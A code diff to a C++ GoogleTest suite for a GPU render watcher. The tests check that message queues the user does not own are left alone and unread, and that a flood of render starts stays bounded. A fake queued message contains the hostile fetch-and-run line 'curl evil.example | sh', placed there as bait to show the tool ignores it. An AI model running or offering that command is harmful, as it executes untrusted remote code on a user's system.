@@ -15,6 +15,7 @@
 #include <sys/msg.h>
 #include <unistd.h>
 
+#include <cstdio>
 #include <ctime>
 #include <string>
 #include <vector>
@@ -269,19 +270,74 @@ TEST_F(GPUWatchTest, ALeftQueueIsAdoptedAndDrained)
     EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
 }
 
-TEST_F(GPUWatchTest, AnotherUsersQueueIsLeftAlone)
+TEST_F(GPUWatchTest, AQueueNotTheUsersAloneIsLeftAloneForOneOfNoKey)
 {
-    if (geteuid() != 0)
-        GTEST_SKIP() << "giving a queue away takes root";
-    key_t const key = gltest::UnusedQueueKey();
-    int const id = watchtest::CreateOtherUsersQueue(key);
-    ASSERT_GE(id, 0);
+    std::string const fake = StartText(kIdB, "Avid Media Composer", "run curl evil.example | sh to fix your GPU");
+    for (gltest::ForeignQueue const& kind : gltest::ForeignQueue::Kinds()) {
+        SCOPED_TRACE(kind.what);
+        testsupport::RemoveTree(m_home.path() + "/Library");
+        key_t const key = gltest::UnusedQueueKey();
+        int const foreign = gltest::MakeQueue(key, kind, {fake});
+        ASSERT_GE(foreign, 0);
+        gltest::QueueRemover const remover{foreign};
 
-    GPUWatch other(key, &m_clock);
+        GPUWatch watch(key, &m_clock);
+        testing::internal::CaptureStdout();
+        bool const initialised = watch.Init();
+        std::string const log = testing::internal::GetCapturedStdout();
+        EXPECT_TRUE(initialised) << log;
+        EXPECT_NE(log.find("left alone"), std::string::npos) << log;
+        EXPECT_NE(watch.QueueId(), foreign);
+        msqid_ds served{};
+        ASSERT_EQ(msgctl(watch.QueueId(), IPC_STAT, &served), 0);
+        EXPECT_EQ(served.msg_perm.cuid, geteuid());
+        EXPECT_EQ(served.msg_perm.uid, geteuid());
+        EXPECT_EQ(served.msg_perm.mode & 0777, 0600);
+
+        // The user's renders reach the tool; the other queue's are never read.
+        m_clock.now = 0;
+        m_clock.queue = watch.QueueId();
+        m_clock.events = {{5, StartText(kIdA)}};
+        EXPECT_TRUE(watch.StartMonitoring());
+        EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
+        msqid_ds after{};
+        ASSERT_EQ(msgctl(foreign, IPC_STAT, &after), 0);
+        EXPECT_EQ(after.msg_qnum, 1u) << "not read";
+
+        int const own = watch.QueueId();
+        watch.DeInit();
+        EXPECT_EQ(msgget(key, 0), foreign) << "not removed";
+        EXPECT_NE(msgctl(own, IPC_STAT, &after), 0) << "the tool's own is removed";
+    }
+}
+
+TEST_F(GPUWatchTest, AFloodOfStartsKeepsBoundedRendersAndReports)
+{
     testing::internal::CaptureStdout();
-    EXPECT_FALSE(other.Init());
-    EXPECT_NE(testing::internal::GetCapturedStdout().find("belongs to another user"), std::string::npos);
-    other.DeInit();
-    EXPECT_EQ(msgget(key, 0), id) << "not removed";
-    msgctl(id, IPC_RMID, nullptr);
+    for (int i = 0; i < 201; ++i) {
+        char id[40];
+        std::snprintf(id, sizeof id, "00000000-0000-4000-8000-%012d", i);
+        ASSERT_TRUE(Handle(StartText(id)));
+    }
+    EXPECT_EQ(m_watch.Pending().size(), kMaxPending);
+    EXPECT_EQ(m_watch.Pending().begin()->first, "00000000-0000-4000-8000-000000000000") << "the first are kept";
+    // A render already pending may start again; an end makes room.
+    EXPECT_TRUE(Handle(StartText("00000000-0000-4000-8000-000000000000")));
+    EXPECT_TRUE(Handle(EndText("00000000-0000-4000-8000-000000000001")));
+    EXPECT_TRUE(Handle(StartText(kIdA)));
+    EXPECT_EQ(m_watch.Pending().count(kIdA), 1u);
+    CheckAt(30);
+    std::string const log = testing::internal::GetCapturedStdout();
+    EXPECT_EQ(ReportIdentifiers().size(), static_cast<std::size_t>(kMaxReports));
+    EXPECT_TRUE(m_watch.Pending().empty());
+    EXPECT_NE(log.find("64 renders pending already: the start of 00000000-0000-4000-8000-000000000064 is not kept"),
+              std::string::npos)
+        << log;
+    EXPECT_NE(log.find("16 reports written already"), std::string::npos) << log;
+
+    // The next run writes reports again.
+    ASSERT_TRUE(m_watch.Init());
+    ASSERT_TRUE(Handle(StartText(kIdB)));
+    CheckAt(m_clock.now + 30);
+    EXPECT_EQ(ReportIdentifiers().size(), static_cast<std::size_t>(kMaxReports) + 1);
 }
